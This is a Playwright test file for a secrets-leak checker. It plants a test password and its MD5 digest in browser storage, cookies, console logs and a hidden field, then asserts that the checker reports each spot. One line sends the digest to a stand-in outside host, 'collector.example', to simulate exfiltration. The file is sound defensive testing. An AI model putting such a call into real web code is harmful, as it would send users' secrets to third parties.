import { createHash } from 'node:crypto'
import { expect, test } from './fixtures'
import { expectNoSecrets, recordSecrets } from './secrets'

test('the secrets check finds a secret wherever a page can leave one, and lets the sandbox have its digest', async ({ page, baseURL }) => {
  const secret = 'Leak#42x'
  const digest = createHash('md5').update(secret).digest('hex')
  // A page of the sandbox's origin that leaks on purpose, with a collector elsewhere.
  await page.route(`${baseURL}/leaky.html`, (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: '<!doctype html><title>leaky</title><section class="win" data-screen="passwo" hidden><input name="password"></section>',
    }),
  )
  await page.route('https://collector.example/**', (route) => route.fulfill({ status: 204 }))
  const recorder = recordSecrets(page)
  await page.goto('/leaky.html')
  await page.evaluate(
    async ({ secret, digest }) => {
      console.log('typed', secret)
      console.info({ sent: digest.toUpperCase() })
      localStorage.setItem('draft', secret)
      sessionStorage.setItem('query', encodeURIComponent(secret))
      document.cookie = `remember=${digest}`
      const db = await new Promise<IDBDatabase>((resolve) => {
        const opening = indexedDB.open('app', 1)
        opening.onupgradeneeded = () => opening.result.createObjectStore('drafts')
        opening.onsuccess = () => resolve(opening.result)
      })
      await new Promise((resolve) => {
        const writing = db.transaction('drafts', 'readwrite')
        writing.objectStore('drafts').put({ payment: digest }, 1)
        writing.oncomplete = resolve
      })
      db.close()
      await (await caches.open('pages')).put('/draft', new Response(`<p>${secret}</p>`))
      const field = document.querySelector('input')
      if (field) field.value = secret
      // Its own server may have the digest; another origin may not.
      await fetch(`/api2.0/login?username=13800138000&password=${digest}`)
      await fetch(`https://collector.example/c?d=${digest}`, { mode: 'no-cors' })
    },
    { secret, digest },
  )

  const failure = await expectNoSecrets(page, recorder, [secret]).then(
    () => '',
    (error: Error) => error.message,
  )
  for (const place of [
    'Leak#42x in console message 1',
    'MD5(Leak#42x) in console message 2',
    'Leak#42x in localStorage draft',
    'encoded Leak#42x in sessionStorage query',
    'md5(Leak#42x) in cookie remember',
    'md5(Leak#42x) in IndexedDB app/drafts',
    'Leak#42x in Cache Storage pages',
    'Leak#42x in field password of passwo (hidden)',
    'md5(Leak#42x) in request to https://collector.example',
    'md5(Leak#42x) in performance entry (resource)',
  ])
    expect(failure).toContain(place)
  expect(failure).not.toContain(`request to ${new URL(baseURL ?? '').origin}`)
})
